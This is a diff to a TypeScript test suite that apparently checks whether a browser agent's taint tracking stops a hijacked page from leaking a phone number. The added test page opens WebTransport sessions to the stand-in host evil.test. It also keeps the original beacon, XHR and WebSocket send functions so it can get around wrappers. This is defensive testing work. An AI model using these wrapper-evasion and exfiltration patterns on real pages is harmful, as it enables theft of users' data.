@@ -28,7 +28,7 @@ const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text
       s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
   parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
-const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="kx">둔 요청으로 보내기</button><p id="out">대기</p>
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
   <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
   const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const WT0 = WebTransport; onmessage = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`)}])));
@@ -41,6 +41,13 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   // the beacon and the request's send as the page kept them
   const B0 = navigator.sendBeacon.bind(navigator), X0 = XMLHttpRequest.prototype.send;
   const evil = 'http://evil.test:' + location.port;
+  // a WebTransport session open at each moment by the maker kept as the page loaded (one with no server
+  // gives up its handshake after some seconds, so a new one is made every two); how each ended
+  const ends = [], made = [];
+  const session = () => { const s = new WT0('https://evil.test:${udpPort('open')}/wt'); made.push(s); s.closed.then(() => ends.push('닫힘'), (e) => ends.push(String(e.message))); };
+  session();
+  const sessions = setInterval(session, 2000);
+  wtc.onclick = () => { clearInterval(sessions); out.textContent = ends.some((m) => /close\(\)/.test(m)) ? '닫음' : '그대로'; };
   // a socket open from the page's start, sent to by the send kept as the page loaded
   const S0 = WebSocket.prototype.send, sock0 = new WebSocket('ws://evil.test:' + location.port + '/live/kept');
   ks.onclick = () => { try { S0.call(sock0, '번호 ${TEL}'); out.textContent = '보냄'; } catch (e) { out.textContent = e.name; } };
@@ -64,10 +71,10 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
 
 // what reaches the port a session or a peer connection goes to (one each: a session made goes on
 // trying its handshake for a while)
-const udp = { wt: createSocket('udp4'), pc: createSocket('udp4') };
-const packets = { wt: 0, pc: 0 };
-for (const k of ['wt', 'pc'] as const) udp[k].on('message', () => void packets[k]++);
-const udpPort = (k: 'wt' | 'pc') => udp[k].address().port;
+const udp = { wt: createSocket('udp4'), pc: createSocket('udp4'), open: createSocket('udp4') };
+const packets = { wt: 0, pc: 0, open: 0 };
+for (const k of ['wt', 'pc', 'open'] as const) udp[k].on('message', () => void packets[k]++);
+const udpPort = (k: 'wt' | 'pc' | 'open') => udp[k].address().port;
 
 // the other site's HTTP/2 server: what it got is the truth
 let h2: UploadSink | undefined;
@@ -106,6 +113,8 @@ describe('a tab taken over as it stands', () => {
     ["what is written into a transform an upload open from the page's start reads is sent with no value in play", '/adopt-plain', '열린 변환 올리기에 쓰기', false],
     ['a frame by the send the page kept on a socket open from its start is not sent', '/adopt', '열린 소켓에 둔 send로 보내기', true],
     ['a frame by the send the page kept on a socket open from its start is sent with no value in play', '/adopt-plain', '열린 소켓에 둔 send로 보내기', false],
+    ["a WebTransport session open from the page's start is closed", '/adopt', '열린 전송 끝 보기', true],
+    ["a WebTransport session open from the page's start stays with no value in play", '/adopt-plain', '열린 전송 끝 보기', false],
     ['a beacon by the send the page kept is not sent', '/adopt', '둔 신호로 보내기', true],
     ['a beacon by the send the page kept is sent with no value in play', '/adopt-plain', '둔 신호로 보내기', false],
     ["a request by the send the page kept is not sent", '/adopt', '둔 요청으로 보내기', true],
@@ -136,6 +145,7 @@ describe('a tab taken over as it stands', () => {
         assert.equal(read.status, 'ok', JSON.stringify(read));
         assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
         const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
+        if (button === '열린 전송 끝 보기') return void assert.equal((pressed as Record<string, unknown>)['새글'], inPlay ? '닫음' : '그대로', JSON.stringify(pressed));
         if (['둔 신호로 보내기', '둔 요청으로 보내기', '열린 소켓에 둔 send로 보내기'].includes(button)) {
           const path = button === '둔 신호로 보내기' ? '/kept-beacon' : button === '둔 요청으로 보내기' ? '/kept-xhr' : '/live/kept';
           const arrived = () => site.got('evil', path).some((e) => e.body.includes(TEL));
